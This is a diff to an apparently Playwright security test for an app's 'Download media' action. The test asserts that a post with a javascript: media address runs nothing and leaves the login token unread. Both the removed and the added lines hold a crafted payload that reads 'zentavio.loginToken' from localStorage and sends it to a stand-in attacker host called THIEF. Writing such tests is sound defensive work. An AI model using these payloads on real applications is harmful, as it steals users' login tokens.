@@ -48,7 +48,8 @@ async function openPostMenu(page: Page): Promise<void> {
 
 test('a post whose media address is a script: "Download media" runs nothing, opens only the web address, and the login token stays unread', async () => {
   const post = await facebookPost();
-  const script = `javascript:fetch('${THIEF}/?token='+encodeURIComponent(localStorage.getItem('zentavio.loginToken')))`;
+  // Run in a tab opened from the app, this read the app's login token and took it away.
+  const script = `javascript:location.href='${THIEF}/?token='+encodeURIComponent(localStorage.getItem('zentavio.loginToken'))`;
   // One of the post's own pictures stays beside it.
   const picture = (post.images as { url: string }[])[0].url;
   await testHandle('update', [
@@ -71,12 +72,13 @@ test('a post whose media address is a script: "Download media" runs nothing, ope
   await openPostMenu(page);
   await page.getByTestId('post-menu-post').getByText('Download media', { exact: true }).click();
 
-  await page.getByText('Failed to download').waitFor({ timeout: 10000 });
-  await page.waitForTimeout(1500);
-  await page.screenshot({ path: shot('crafted-media-address') });
+  // Time for a tab to open and a script in it to run.
+  await page.waitForTimeout(2000);
   expect(seen.stolen).toEqual([]);
   // Only the picture's own address opened, in a tab of its own.
   expect(seen.tabs.filter((url) => url !== 'about:blank')).toEqual([picture]);
+  await page.getByText('Failed to download').waitFor({ timeout: 5000 });
+  await page.screenshot({ path: shot('crafted-media-address') });
   // The app is still there and still signed in.
   await page.getByTestId('single-post').waitFor();
 });
